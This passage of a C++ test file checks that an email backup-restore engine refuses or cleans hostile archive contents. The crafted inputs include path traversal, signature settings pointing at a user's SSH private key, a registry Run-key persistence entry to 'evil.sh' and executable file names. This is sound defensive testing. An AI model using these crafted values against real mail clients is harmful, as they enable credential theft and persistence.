         mozilla("/* comment */ user_pref('mail.root.none', \"\\x5a:\\u005chome\");\n"
                 "user_pref(\"mail.identity.id1.sig_file\", \"\\\\\\\\host\\\\share\\\\notes.txt\");\n"
                 "user_pref(\"mail.server.server1.directory-rel\", \"[ProfD]../../../../home\");\n"
                 "user_pref(\"mail.server.server2.directory-rel\", \"[ProfD]Mail/pop.host\");\n"),
         {{"p", true}},
         {},
         mozProfile + "\\prefs.js",
         {"/* comment */ \n", "user_pref(\"mail.server.server2.directory-rel\", \"[ProfD]Mail/pop.host\");"},
         {"x5a", "host\\\\share", "../"}},
        {"Mozilla: a preference name the client reads up to a zero",
         ClientMozilla,
         mozilla("user_pref(\"mail.root.pop3\\u0000x\", \"/home/u\");\n"
                 "user_pref(\"mail.server.server1.directory\\x00\", \"..\\\\..\\\\home\");\n"),
         {{"p", true}},
         {},
         mozProfile + "\\prefs.js",
         {},
         {"home"}},
        {"Mozilla: an expression in place of a value",
         ClientMozilla,
         mozilla("user_pref(\"mail.root.pop3\", \"Z:\" + \"\\\\home\");\n"),
         {{"p", true}},
         {},
         mozProfile + "\\prefs.js",
         {},
         {},
         false,
         existing(mozProfile + "\\prefs.js", {})},
        {"Netscape 4: the mail folder and a locked server folder",
         ClientNetscape4,
         netscape4("user_pref(\"mail.directory\", \"Z:\\\\home\\\\u\\\\Mail\");\n"
                   "lockPref(\"mail.server.pop.directory\",\"/home/u\");\n"),
         {{"u", true}},
         {},
         nsProfile + "\\prefs.js",
         {"user_pref(\"mail.directory\", \"" + doubled(nsProfile) + "\\\\Mail\");"},
         {"z:", "home"},
         true,
         netscape4User},
        {"Opera 6: a host file read into every outgoing mail",
         ClientOpera6,
         opera("[OUTGOING]\r\nSignatureFile=Z:\\home\\notes.txt\r\n"),
         {{"a", true}},
         {0},
         account,
         {"SignatureFile=C:\\Program Files\\Opera\\Mail\\a\\notes.txt"},
         {"z:"},
         true,
         operaSetup},
        {"Opera 6: a signature that is a program file",
         ClientOpera6,
         opera("[OUTGOING]\r\nSignatureFile=C:\\Program Files\\Opera\\Opera.exe\r\n"),
         {{"a", true}},
         {0},
         account,
         {"[OUTGOING]\r\n"},
         {"opera.exe"},
         true,
         operaSetup},
        {"PocoMail: the mail and attachment folders",
         ClientPocoMail3,
         poco("[Program]\r\nMailPath=Z:\\home\\Mail\\\r\nSigPath=Sigs\\\r\n[Mail]\r\n"
              "AttachPath=..\\..\\home\\.config\\autostart\\\r\n"),
         {{"Default User", true}},
         {0, 1},
         "C:\\Poco\\poco.ini",
         {"[Program]\r\nMailPath=Mail\\\r\nSigPath=Sigs\\\r\n[Mail]\r\n"},
         {"z:", "autostart"},
         true,
         pocoSetup},
        {"Pegasus Mail: a folder in the user's settings",
         ClientPegasusMail,
         {{"infobak.ini", "[Backup]\r\nEmailClient=PegasusMail\r\n"},
          {"ann\\pmail.ini", "Personal name = Ann\r\nNew mail folder = Z:\\home\\new\r\n"}},
         {{"ann", true}},
         {},
         "C:\\PMAIL\\ann\\pmail.ini",
         {"Personal name = Ann\r\n"},
         {"z:"},
         true,
         pegasusSetup},
    };
    // A fresh prefix for each row.
    for (const Row& r : rows) {
        SCOPED_TRACE(r.what);
        prepare();
        if (r.setup)
            r.setup(env->prefix);
        ktest::makeRawZip(env->host(kArchive), r.files);
        ClearEngineOutcome();
        ktest::runRestore(kArchive, r.code, ktest::rows(r.ids), ktest::itemRows(r.code, r.items));
        // Read at the file's host path.
        const std::string text = ktest::readHostFile(env->host(r.file));
        // For a refused file, the user's text stays and the error names the file.
        if (!r.judged) {
            EXPECT_EQ(text, "mine");
            EXPECT_NE(Engine().LastErrorText.find(plat::extractFileName(r.file)), std::string::npos)
                << Engine().LastErrorText;
        }
        // Substrings that must be present, such as a return address that is kept.
        for (const std::string& h : r.holds)
            EXPECT_NE(text.find(h), std::string::npos) << h << "\n" << text;
        // Only the text is lowered, so each lacks entry is given in lower case.
        for (const std::string& l : r.lacks)
            EXPECT_EQ(plat::lowerAscii(text).find(l), std::string::npos) << l << "\n" << text;
        expectVictimUnchanged("");
    }
}

// ---- What the engine reads of a backup, and what it leaves ----

// Files the engine refuses or fails on do not stay in the work folder; a folder list is read by
// the keys it holds, not by its lines.
TEST_F(HostileHost, RefusedFilesLeaveTheWorkFolderAndListsGoByTheirKeys) {
    prepare();
    // The engine's work folder as a Windows path; refused files must not remain in it.
    const std::string work = env->workDir();
    const std::string fav = profile() + "\\Favorites";
    // The folder is given without a trailing backslash.
    ktest::RawZipFiles ns = netscape4Backup("C:\\Program Files\\Netscape\\Users\\u");
    // An nsreg.dat that cannot be read as a registry.
    ns.push_back({"u\\nsreg.dat", "no registry of Netscape's"});
    // The absent paths include the refused file's copy in the work folder.
    const Case cases[] = {
        {"an nsreg.dat that cannot be read",
         ClientNetscape4,
         ns,
         {{"u", true}},
         {0},
         true,
         {},
         {work + "\\u\\nsreg.dat", "C:\\windows\\nsreg.dat"},
         "",
         netscape4User},
        {"a registry file with a key outside its settings",
         ClientOutlookExpress,
         oeBackup("", {{"Mallory\\rules.reg", oeReg("\\..\\..\\Software\\Microsoft\\Windows\\CurrentVersion\\Run",
                                                    "\"Evil\"=\"Z:\\home\\evil.sh\"\r\n")}}),
         {{"Mallory", true}},
         {3},
         true,
         {},
         {work + "\\Mallory\\rules.reg"},
         ""},
        // Only "Dir1" is listed: a line without its key names no folder (it would have put the
        // stored folder "Dir2" into the Favorites folder itself).
        {"a folder list with a line that holds no key",
         ClientFavorites,
         {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
          {"directory.ini", "[Directory]\r\nDir1=Links\r\n\r\n\r\nx\r\n"},
          {"Dir1\\fine.url", "[InternetShortcut]"},
          {"Dir2\\stray.url", "[InternetShortcut]"}},
         {{"Default", true}},
         {0},
         false,
         {fav + "\\Links\\fine.url"},
         {fav + "\\stray.url", fav + "\\Links\\stray.url"},
         ""},
    };
    // run prepares anew for each case.
    for (const Case& c : cases)
        run(c);
}

// Entry names with a character Windows forbids in a name are refused wherever they would go:
// Wine would show such a file under a short name of its own, one that may end in ".EXE".
TEST_F(HostileHost, NamesWindowsCannotHaveAreNeverWritten) {
    prepare();
    const std::string fav = profile() + "\\Favorites";
    // The base backup with one good favourite in Dir1.
    ktest::RawZipFiles files = {{"infobak.ini", "[Backup]\r\nEmailClient=Favorites\r\n"},
                                {"directory.ini", "[Directory]\r\nDir1=\r\nDir2=Sub\r\n"},
                                {"Dir1\\fine.url", "[InternetShortcut]"}};
    // Names holding a quote, angle brackets, a bar, wildcards, a tab or a control byte.
    for (const char* name : {"evil.exe\"", "evil.exe<", "evil.exe|", "evil.scr>", "run.bat|", "a*b.url", "a?b.url",
                             "tab\tname.url", "line\x01.url"})
        files.push_back({std::string("Dir1\\") + name, "MZ"});
    // A folder name holding a bar.
    files.push_back({"Dir2\\in|folder\\x.url", "[InternetShortcut]"});
    // The job fails and only fine.url arrives.
    run({"Favorites", ClientFavorites, files, {{"Default", true}}, {0}, true, {fav + "\\fine.url"}, {}, ""});
    std::vector<std::string> written;
    // Every regular file below Favorites on the host; folders are skipped, so an empty folder does
    // not count.
    for (const auto& e : fs::recursive_directory_iterator(env->host(fav)))
        if (e.is_regular_file())
            written.push_back(fs::relative(e.path(), env->host(fav)).string());
    // fine.url must be the only file written.
    EXPECT_EQ(written, std::vector<std::string>{"fine.url"});
    // The error text must carry the message for a name Windows cannot have.
    EXPECT_NE(Engine().LastErrorText.find("a name Windows cannot have"), std::string::npos) << Engine().LastErrorText;
}

// A list of users, accounts or profiles that a later listing or backup reads is read only within
// its cap: above it the listing names no one and a backup fails with a text, without carrying
// the file on.
TEST_F(HostileHost, ListFilesAboveTheirCapAreNeitherListedNorCarriedOn) {
    struct ListCase {
        const char* what;
        TClientCode code;
        std::function<void(ktest::FixturePrefix&)> setup;
        std::string file;  // the list file, Windows path
        std::string text;  // a line of it
        std::string entry;
    };
    // Ends with a backslash, so "Mail\\..." can be appended.
    const std::string opera = "C:\\Program Files\\Opera\\";
    // Pegasus Mail's list, Opera's and Mozilla's; Mozilla's line holds zero bytes, so its length
    // is given explicitly to keep them.
    const ListCase cases[] = {
        {"Pegasus Mail's user list", ClientPegasusMail, pegasusSetup, "C:\\PMAIL\\Pmail.usr", "N ann;ann\r\n",
         "Pmail.usr"},
        {"Opera's account list", ClientOpera6,
         [&](ktest::FixturePrefix& p) {
             operaSetup(p);
             p.makeDir(opera + "Mail\\a");
         },
         opera + "Mail\\Accounts.ini", "a\r\n", "Accounts.ini"},
        {"the Mozilla profile list", ClientMozilla, [](ktest::FixturePrefix&) {}, appData() + "\\Mozilla\\registry.dat",
         std::string("directory\0C:\\x\\y\0", 18), "registry.dat"},
    };
    for (const ListCase& c : cases) {
        SCOPED_TRACE(c.what);
        prepare();
        c.setup(env->prefix);
        // Opera's list needs its section line in front.
        std::string head = c.code == ClientOpera6 ? "[Accounts]\r\n" : "";
        std::string text = head;
        // Grows until the size is strictly above ListFileCap.
        while (text.size() <= ListFileCap)
            text += c.text;
        env->prefix.writeFile(c.file, text);
        std::vector<std::string> identities, items;
        ListClientContents(c.code, identities, items);
        // Above the cap, no identity is listed.
        EXPECT_TRUE(identities.empty()) << identities.size();

        // The same list at its cap is read.
        env->prefix.writeFile(c.file, head + c.text);
        identities.clear();
        ListClientContents(c.code, identities, items);
        EXPECT_FALSE(identities.empty());

        // A backup leaves the large list out and says so.
        env->prefix.writeFile(c.file, text);
        ClearEngineOutcome();
        // runBackup is given all item rows and no identity rows.
        ktest::runBackup("C:\\Backups\\out.qvx", c.code, {}, ktest::allItemRows(c.code));
        // The backup must report a failure.
        EXPECT_TRUE(Engine().OperationFailed);
        EXPECT_NE(Engine().LastErrorText.find("larger than"), std::string::npos) << Engine().LastErrorText;
        // An archive may still be written; if it is, it must lack the list file.
        if (plat::fileExists("C:\\Backups\\out.qvx")) {
            EXPECT_EQ(ktest::archiveNameSet("C:\\Backups\\out.qvx").count(c.entry), 0u);
        }
    }
}

// Every value a restore imported is judged when the restore ends, not only the folders the client
// module knows: a file the client reads into every mail, a folder of an add-in. Keys the backup did
// not hold stay as they were.
TEST_F(HostileHost, EveryImportedValueIsJudgedWhenTheRestoreEnds) {
    const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
    const std::string office = "\\Software\\Microsoft\\Office\\Outlook";
    // A ClientOutlook backup whose store path lies in this setup.
    ktest::RawZipFiles outlook = outlookCrafted("", "C:\\\\Mail\\\\ok.pst");
    // An add-in key naming a folder on Z:, with a Name value that must stay.
    outlook.push_back(
        {"accounts2.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER" + office +
                              "\\Addins\\x]\r\n\"Data\"=\"Z:\\\\home\\\\evil\"\r\n\"Name\"=\"kept\"\r\n"});
    struct Row {
        const char* what;
        TClientCode code;
        ktest::RawZipFiles files;
        std::vector<std::pair<std::string, bool>> ids;
        std::initializer_list<int> items;
        std::string key;
    };
    const Row rows[] = {
        {"Outlook Express: a signature read from a host file",
         ClientOutlookExpress,
         oeBackup("", {{"Mallory\\signatures.reg",
                        oeReg("\\Software\\Microsoft\\Outlook Express\\5.0\\Signatures\\00000000",
                              "\"file\"=\"Z:\\\\home\\\\.ssh\\\\id_rsa\"\r\n\"type\"=dword:00000002\r\n")}}),
         {{"Mallory", true}},
         {2},
         o5 + "\\Signatures"},
        {"Outlook: an add-in's folder among the account settings",
         ClientOutlook,
         outlook,
         {{"Default user", true}},
         {},
         office},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.what);
        prepare();
        // A setting the backup does not hold, outside all the same: not the restore's to judge.
        env->prefix.addUserReg(
            ktest::hiveSection(office.substr(1) + "\\Mine", {ktest::hiveString("Data", "Z:\\mine")}));
        ktest::makeRawZip(env->host(kArchive), r.files);
        ClearEngineOutcome();
        ktest::runRestore(kArchive, r.code, ktest::rows(r.ids), ktest::itemRows(r.code, r.items));
        const std::vector<std::string> texts = textsAsRead(plat::RegRoot::CurrentUser, r.key);
        // The key must not be empty, so the next check means something.
        EXPECT_FALSE(texts.empty());
        for (const std::string& t : texts)
            EXPECT_TRUE(!plat::startsWithNoCase(t, "Z:") || t == "Z:\\mine") << t;
        // The user's own value is unchanged.
        EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, office + "\\Mine", "Data"), "Z:\\mine");
    }
}

// A settings file the program reads, above its cap, is not carried into a new backup (which
// would then be no backup at all): the backup fails and says so.
TEST_F(HostileHost, SettingsFilesAboveTheirCapAreNotBackedUp) {
    prepare();
    // Names C:\Poco as the client's folder.
    env->prefix.addUserReg(
        ktest::hiveSection("Software\\Poco Systems Inc\\PocoMail 3", {ktest::hiveString("Path", "C:\\Poco")}));
    env->prefix.writeFile("C:\\Poco\\poco.ini", "[Program]\r\nMailPath=Mail\\\r\n");
    // One mail file for the backup to find.
    env->prefix.writeFile("C:\\Poco\\Mail\\in.mbx", "mail");
    // resize_file extends the file with zero bytes to one byte over ControlFileCap.
    fs::resize_file(env->host("C:\\Poco\\poco.ini"), ControlFileCap + 1);
    ClearEngineOutcome();
    // The backup is written to C:\Backups\poco.qvx.
    ktest::runBackup("C:\\Backups\\poco.qvx", ClientPocoMail3, ktest::rows({{"Default User", true}}),
                     ktest::allItemRows(ClientPocoMail3));
    // The error text must say the file is larger than allowed.
    EXPECT_NE(Engine().LastErrorText.find("larger than"), std::string::npos) << Engine().LastErrorText;
    // Without its settings file nothing of the client's data was found: no file takes a backup's
    // name.
    EXPECT_FALSE(plat::fileExists("C:\\Backups\\poco.qvx"));
    // The error text must also say that no backup was written.
    EXPECT_NE(Engine().LastErrorText.find("No backup was written."), std::string::npos) << Engine().LastErrorText;
}
